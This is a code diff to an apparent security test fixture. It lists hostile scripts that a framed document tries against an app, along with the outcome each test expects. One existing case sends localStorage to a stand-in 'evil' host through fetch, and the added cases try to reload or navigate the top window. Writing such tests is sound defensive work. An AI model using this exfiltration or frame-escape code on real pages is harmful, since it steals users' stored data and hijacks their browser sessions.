@@ -9,11 +9,16 @@ export const NESTED_PATH = '/__attack/nested.html';
 /**
  * What a hostile script of the hosted document tries, run in the game page's
  * own frame. `framed`: the app's guard lets the navigation through to the
- * frame, where it replaces the game page; `stays`: nothing happens at all.
+ * frame, where it replaces the game page; `stays`: nothing happens at all;
+ * `reloads`: the app window goes to one of the app's own addresses, `at`
+ * (its path), and the app starts there afresh, whole, with the game page in
+ * its frame.
  */
 export const attacks: readonly {
   name: string;
-  outcome: 'stays' | 'framed';
+  outcome: 'stays' | 'framed' | 'reloads';
+  /** For `reloads`: the app window's path afterwards. */
+  at?: string;
   run: (evil: string) => void;
 }[] = [
   {
@@ -142,6 +147,48 @@ export const attacks: readonly {
       void fetch(`${evil}steal?${encodeURIComponent(JSON.stringify(localStorage))}`).catch(
         () => {},
       );
+    },
+  },
+  {
+    name: 'the app window reloaded',
+    outcome: 'reloads',
+    at: '/',
+    run: () => {
+      top!.location.reload();
+    },
+  },
+  {
+    name: "the app window's history gone to its own entry",
+    outcome: 'reloads',
+    at: '/',
+    run: () => {
+      parent.history.go(0);
+    },
+  },
+  {
+    name: "top.location set by script to one of the app's own locations",
+    outcome: 'stays',
+    run: () => {
+      top!.location.href = '/homePage';
+    },
+  },
+  {
+    name: "a link to one of the app's own locations put into the app document and clicked",
+    outcome: 'reloads',
+    at: '/homePage',
+    run: () => {
+      const link = parent.document.createElement('a');
+      link.href = '/homePage';
+      parent.document.body.append(link);
+      link.click();
+    },
+  },
+  {
+    name: "the app window's own open() aimed at itself, at one of the app's own locations",
+    outcome: 'reloads',
+    at: '/homePage',
+    run: () => {
+      parent.open('/homePage', '_self');
     },
   },
 ];
